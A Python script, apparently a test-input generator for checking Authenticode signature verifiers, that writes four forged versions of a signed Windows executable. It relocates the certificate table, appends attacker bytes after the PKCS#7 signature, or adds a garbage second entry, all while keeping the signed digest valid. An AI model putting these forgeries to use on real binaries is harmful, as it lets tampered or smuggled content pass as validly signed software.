#!/usr/bin/env python3
"""Forgeries of a program's certificate table that keep its signed digest:

  MOVED_HEADERS  the table moved into the headers' slack and the bytes after
                 it shifted down, so that the bytes the digest covers are the
                 same sequence while the headers' and sections' bytes change;
  MOVED_SECTION  the same, with the table moved to the first section's raw
                 data, so that the entry point's code becomes the table;
  DATA_AFTER     64 bytes of the attacker's after the PKCS#7 inside its entry,
                 the entry length and the directory size grown to hold them;
  SECOND_ENTRY   a second entry after the signature whose PKCS#7 is garbage.

usage: forge_tables.py SIGNED MOVED_HEADERS MOVED_SECTION DATA_AFTER SECOND_ENTRY
"""
import struct
import sys


def layout(data):
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    sections = struct.unpack_from("<H", data, pe + 6)[0]
    optional_size = struct.unpack_from("<H", data, pe + 20)[0]
    optional = pe + 24
    magic = struct.unpack_from("<H", data, optional)[0]
    entry = optional + (112 if magic == 0x20B else 96) + 4 * 8
    first_section = optional + optional_size
    raw_offsets = [struct.unpack_from("<I", data, first_section + 40 * i + 20)[0]
                   for i in range(sections)]
    return entry, first_section + 40 * sections, min(o for o in raw_offsets if o)


def moved(data, to):
    entry = layout(data)[0]
    table, size = struct.unpack_from("<II", data, entry)
    assert table + size == len(data) and to % 8 == 0 and to > entry + 8
    out = bytearray(data[:to] + data[table:] + data[to:table])
    struct.pack_into("<I", out, entry, to)
    return bytes(out)


def with_entries(data, entries):
    entry = layout(data)[0]
    table, _ = struct.unpack_from("<II", data, entry)
    blob = b""
    for payload in entries:
        length = 8 + len(payload)
        blob += struct.pack("<IHH", length, 0x0200, 0x0002) + payload
        blob += bytes(-length % 8)
    out = bytearray(data[:table] + blob)
    struct.pack_into("<II", out, entry, table, len(blob))
    return bytes(out)


def signature_der(data):
    entry = layout(data)[0]
    table, _ = struct.unpack_from("<II", data, entry)
    blob = data[table + 8:]
    assert blob[0] == 0x30 and blob[1] == 0x82
    return blob[:4 + struct.unpack_from(">H", blob, 2)[0]]


def main():
    signed, moved_headers, moved_section, data_after, second_entry = sys.argv[1:6]
    data = open(signed, "rb").read()
    _, section_table_end, first_raw = layout(data)
    der = signature_der(data)
    open(moved_headers, "wb").write(moved(data, (section_table_end + 7) // 8 * 8 + 8))
    open(moved_section, "wb").write(moved(data, first_raw))
    open(data_after, "wb").write(with_entries(data, [der + b"A" * 64]))
    open(second_entry, "wb").write(with_entries(data, [der, b"\x30\x03\x02\x01\x00"]))


main()
